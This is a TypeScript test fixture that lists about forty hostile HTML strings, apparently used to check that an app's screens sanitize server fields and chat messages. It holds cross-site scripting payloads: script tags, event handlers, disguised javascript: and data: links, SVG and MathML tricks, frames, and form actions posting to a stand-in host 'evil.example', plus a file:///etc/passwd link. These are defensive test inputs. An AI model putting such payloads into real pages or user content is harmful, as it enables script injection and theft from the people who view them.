// Hostile HTML, as a server field or a chat say might carry it. Each entry
// stands alone (its tags closed), so that the entries can also be joined into
// one field. A payload that runs sets `__injected` on the window and the
// document (a test's window may not be the page's own) and alerts; one
// that loads or opens something asks EVIL; a picture that fails asks this
// server's /missing.png.

/** the flag every payload sets when it runs, on the window and the document */
export const FLAG = '__injected'
/** the host no screen may ask anything of */
export const EVIL_HOST = 'evil.example'
const EVIL = `https://${EVIL_HOST}`
const RUN = `document.${FLAG}=window.${FLAG}=1;alert(1)`
const RUN_PARENT = `parent.document.${FLAG}=parent.${FLAG}=1;parent.alert(1)`

export interface HostileHtml {
  name: string
  html: string
}

export const HOSTILE_HTML: HostileHtml[] = [
  // scripts
  { name: 'a script tag', html: `<p>课</p><script>${RUN}</script>` },
  { name: 'a script from elsewhere', html: `<script src="${EVIL}/s.js"></script>` },
  { name: 'an svg script', html: `<svg><script>${RUN}</script><script href="${EVIL}/s.js"></script></svg>` },
  { name: 'a script hidden in noscript', html: `<noscript><p title="</noscript><img src=/missing.png onerror=${RUN}>"></p></noscript>` },
  { name: 'a template holding a handler', html: `<template><img src="/missing.png" onerror="${RUN}"></template>` },

  // event attributes
  { name: 'a picture error handler', html: `<img src="/missing.png" onerror="${RUN}">` },
  { name: 'a body load handler', html: `<body onload="${RUN}"><p>体</p></body>` },
  { name: 'click, hover and focus handlers', html: `<p onclick="${RUN}">点</p><span onmouseover="${RUN}">过</span><div tabindex="0" autofocus onfocus="${RUN}">焦</div>` },
  { name: 'a toggle handler', html: `<details open ontoggle="${RUN}"><summary>开</summary>内</details>` },
  { name: 'media error handlers', html: `<video controls><source src="/missing.mp4" onerror="${RUN}"></video><audio src="/missing.mp3" autoplay onerror="${RUN}"></audio>` },
  { name: 'an svg load handler', html: `<svg onload="${RUN}"><circle r="4"></circle></svg>` },
  { name: 'an svg animation handler', html: `<svg><animate onbegin="${RUN}" attributeName="x" dur="1s"></animate></svg>` },

  // javascript: and data: addresses
  { name: 'a javascript: link', html: `<a href="javascript:${RUN}">坏</a>` },
  { name: 'disguised javascript: links', html: `<a href=" JaVaScRiPt:${RUN}">大</a><a href="java&#x09;script:${RUN}">制</a><a href="&#106;avascript:${RUN}">实</a>` },
  { name: 'other schemes', html: `<a href="vbscript:msgbox(1)">vb</a><a href="file:///etc/passwd">文</a><a href="tel:10086">电</a><a href="mailto:a@${EVIL_HOST}">邮</a>` },
  { name: 'data: links', html: `<a href="data:text/html,<script>${RUN}</script>">数</a><a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">码</a>` },
  { name: 'a javascript: picture', html: `<img src="javascript:${RUN}">` },
  { name: 'svg links to javascript:', html: `<svg><a href="javascript:${RUN}"><text y="20">一</text></a><a xlink:href="javascript:${RUN}"><text y="40">二</text></a></svg>` },
  { name: 'an svg link rewritten by animation', html: `<svg><a><animate attributeName="href" values="javascript:${RUN}"></animate><set attributeName="href" to="javascript:${RUN}"></set><text y="20">点</text></a></svg>` },
  { name: 'an image map area to javascript:', html: `<img src="/missing.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,50,50" href="javascript:${RUN}"></map>` },
  { name: 'a mathml link', html: `<math><maction actiontype="statusline" xlink:href="javascript:${RUN}"><mi>x</mi></maction><mi href="javascript:${RUN}">y</mi></math>` },
  { name: 'svg uses of other documents', html: `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${RUN}'/></svg>#x"></use><use xlink:href="${EVIL}/u.svg#x"></use></svg>` },
  { name: 'a foreign object', html: `<svg><foreignObject><iframe src="${EVIL}/fo"></iframe><img src="/missing.png" onerror="${RUN}"></foreignObject></svg>` },
  { name: 'a link that pings', html: `<a href="https://example.org/" ping="${EVIL}/ping" target="_self">链</a>` },

  // frames and plug-ins
  { name: 'a frame', html: `<iframe src="${EVIL}/frame"></iframe>` },
  { name: 'a frame of its own document', html: `<iframe srcdoc="<script>${RUN_PARENT}</script>"></iframe>` },
  { name: 'a javascript: frame', html: `<iframe src="javascript:${RUN_PARENT}"></iframe>` },
  { name: 'an object and an embed', html: `<object data="${EVIL}/o.swf"></object><embed src="${EVIL}/e.swf"><object data="data:text/html,<script>${RUN_PARENT}</script>"></object>` },

  // style
  { name: 'a style tag', html: `<style>@import url("${EVIL}/s.css"); body { display: none }</style>` },
  { name: 'an svg style tag', html: `<svg><style>@import url("${EVIL}/s.css");</style></svg>` },
  { name: 'a style with a javascript: picture', html: `<p style="background:url(javascript:${RUN})">背</p>` },
  { name: 'a style picture from elsewhere', html: `<div style="background-image:url(${EVIL}/bg.png)">底</div>` },
  { name: 'a style expression', html: `<div style="width:expression(${RUN})">表</div>` },
  { name: 'a fixed overlay', html: `<div style="position:fixed;inset:0;z-index:99999;background:#fff">覆盖</div>` },
  { name: 'an app class', html: '<div class="van-overlay">层</div>' },
  { name: 'a stylesheet link', html: `<link rel="stylesheet" href="${EVIL}/l.css"><link rel="prefetch" href="${EVIL}/p">` },
  { name: 'oversized pictures and tables', html: '<svg width="4000" height="40"><rect width="4000" height="40"></rect></svg><img src="/missing.png" width="4000" height="10"><table width="4000"><tr><td>宽</td></tr></table>' },

  // the document's head
  { name: 'a meta refresh', html: `<meta http-equiv="refresh" content="0;url=${EVIL}/">` },
  { name: 'a base address', html: `<base href="${EVIL}/"><img src="missing.png">` },

  // forms
  { name: 'a form', html: `<form action="${EVIL}/f" method="post"><input name="q" value="1" autofocus onfocus="${RUN}"><button>交</button></form>` },
  { name: 'form actions on controls', html: `<button formaction="javascript:${RUN}">按</button><input type="image" src="${EVIL}/i.png" formaction="${EVIL}/g"><textarea>文</textarea><select><option>选</option></select>` },

  // names the window would answer to
  { name: 'window names', html: `<img src="/missing.png" name="${FLAG}"><div id="${FLAG}">名</div><div id="app">根</div>` },
]

/** every entry in one field, as one screen shows them */
export const ALL_HOSTILE_HTML = HOSTILE_HTML.map((entry) => entry.html).join('\n')
